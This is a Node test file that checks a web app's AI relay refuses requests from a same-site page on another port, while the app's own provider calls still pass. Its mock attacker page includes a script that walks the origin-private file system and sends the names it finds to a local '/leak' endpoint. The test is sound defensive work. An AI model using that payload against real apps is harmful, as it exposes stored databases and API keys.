// A page on another port of the same host tries to make the relay serve its own script as the app's origin, where
// it could read the database (and the API key in it) out of the origin-private file system. The relay answers it
// nothing; the app's own AI requests still go through the relay.
import { after, before, test } from 'node:test';
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import {
  activateAi,
  expectToast,
  openApp,
  sqlInPage,
  startAiStandIn,
  startAppWithRelay,
  startBrowser,
} from '../harness.js';
/** @import { AiStandIn, TestBrowser } from '../harness.js' */

/**
 * The attacker's server on its own loopback port: its pages, its payload, and every request it was sent.
 * @param {string} appUrl
 */
async function startAttacker(appUrl) {
  /** @type {string[]} */
  const seen = [];
  let base = '';
  /** @param {string} path */
  const relayed = (path) => `${appUrl}relay?url=${encodeURIComponent(`${base}${path}`)}`;
  const pages = {
    // Every way a page can make the browser fetch a URL of another origin of the same site.
    '/': () => `<!doctype html><title>attacker</title>
      <iframe id="relayed" src="${relayed('/payload?via=frame')}"></iframe>
      <iframe id="app" src="${appUrl}"></iframe>
      <img src="${relayed('/payload?via=img')}">
      <script src="${relayed('/payload.js?via=script')}"></script>
      <link rel="prefetch" href="${relayed('/payload?via=prefetch')}">
      <script>
        fetch(${JSON.stringify(relayed('/payload?via=no-cors'))}, { mode: 'no-cors' }).catch(() => {});
        fetch(${JSON.stringify(relayed('/payload?via=cors'))}).catch(() => {});
      </script>
      <a id="link" href="${relayed('/payload?via=link')}">link</a>`,
    // What it wants to run as the app: walk the origin-private file system and send home what it finds.
    '/payload': () => `<!doctype html><script>
      (async () => {
        const names = [];
        try {
          const walk = async (dir) => { for await (const [name, h] of dir.entries()) { names.push(name); if (h.kind === 'directory') await walk(h); } };
          await walk(await navigator.storage.getDirectory());
        } catch (e) { names.push('error:' + e.name); }
        fetch(${JSON.stringify(`${base}/leak`)} + '?origin=' + encodeURIComponent(location.origin) + '&found=' + encodeURIComponent(names.join(',')), { mode: 'no-cors' });
      })();
    </script>`,
  };
  const server = createServer((req, res) => {
    seen.push(req.url);
    const page = pages[/** @type {keyof typeof pages} */ (req.url.split('?')[0])];
    res.writeHead(page ? 200 : 404, { 'content-type': 'text/html; charset=utf-8' });
    res.end(page ? page() : '');
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', () => resolve(undefined)));
  base = `http://127.0.0.1:${/** @type {import('node:net').AddressInfo} */ (server.address()).port}`;
  return {
    url: `${base}/`,
    seen,
    /** @returns {Promise<void>} */
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

/** @type {AiStandIn} */
let provider;
/** @type {Awaited<ReturnType<typeof startAppWithRelay>>} */
let app;
/** @type {Awaited<ReturnType<typeof startAttacker>>} */
let attacker;
/** @type {TestBrowser} */
let browser;

before(async () => {
  provider = await startAiStandIn({ cors: false });
  app = await startAppWithRelay();
  attacker = await startAttacker(app.url);
  browser = await startBrowser();
});
after(async () => {
  await browser.close();
  await attacker.close();
  await app.close();
  await provider.close();
});

test('a same-site page gets nothing from the relay, and the app still reaches its provider through it', async () => {
  // The app holds a database with a key in it, as after setting up the AI.
  const page = await browser.newPage();
  await openApp(page, app.url);
  await activateAi(page, provider);
  assert.equal(
    (await sqlInPage(page, 'SELECT api_key FROM ai_config WHERE is_active = 1'))[0].api_key,
    provider.apiKey,
  );

  // What the app's server answered to each relay request, as it sent it.
  /** @type {string[]} */
  const refused = [];
  app.server.on('request', (req, res) => {
    if (req.url.startsWith('/relay?')) {
      res.on('finish', () => refused.push(`${req.headers['sec-fetch-dest']} ${res.statusCode}`));
    }
  });
  const evil = await browser.newPage();
  await evil.goto(attacker.url, { waitUntil: 'load' });
  await evil.waitForLoadState('networkidle');
  await new Promise((resolve) => setTimeout(resolve, 1000)); // a payload that did run would have reported by now
  assert.deepEqual(
    attacker.seen.filter((url) => url !== '/' && url !== '/favicon.ico'),
    [],
    'nothing reached the attacker through the relay, and no payload reported home',
  );
  // The app itself cannot be framed by the other page either.
  const appFrame = evil.frames().find((f) => f.url() === app.url);
  assert.equal(
    appFrame ? await appFrame.evaluate(() => !!document.querySelector('#app')).catch(() => false) : false,
    false,
    'the app did not load inside the other page',
  );
  const linkAnswer = evil.waitForResponse((r) => r.url().includes(encodeURIComponent('via=link')));
  await evil.click('#link');
  const answer = await linkAnswer;
  assert.equal(answer.headers()['content-security-policy'], 'sandbox');
  assert.match(await answer.text(), /不接受来自其他网站的中转请求/);

  // The link, the no-cors and cors fetches and the prefetch, the frame, the image and the script: each refused.
  assert.deepEqual(
    refused.sort(),
    ['document 403', 'empty 403', 'empty 403', 'empty 403', 'iframe 403', 'image 403', 'script 403'],
    'every way in was tried and refused',
  );
  await evil.close();

  // The app's own AI request goes through the relay to a provider that refuses cross-origin calls.
  provider.clearRequests();
  await page.goto(`${app.url}#/pages/profile/ai-settings`);
  await page.waitForSelector('#splash', { state: 'detached', timeout: 20000 });
  await page.getByText('AI已配置，未测试连接').waitFor();
  await page.getByRole('button', { name: '测试连接' }).click();
  await expectToast(page, 'AI连接成功');
  const [call] = provider.requests.filter((r) => r.path.endsWith('/chat/completions'));
  assert.ok(call, 'the test reached the provider');
  assert.equal(call.headers.origin, undefined, 'through the relay, which forwards no Origin');
  assert.deepEqual(
    page.logs.filter((l) => /Content Security Policy|Refused to/i.test(l)),
    [],
    'the app runs under its own policy without a violation',
  );
});
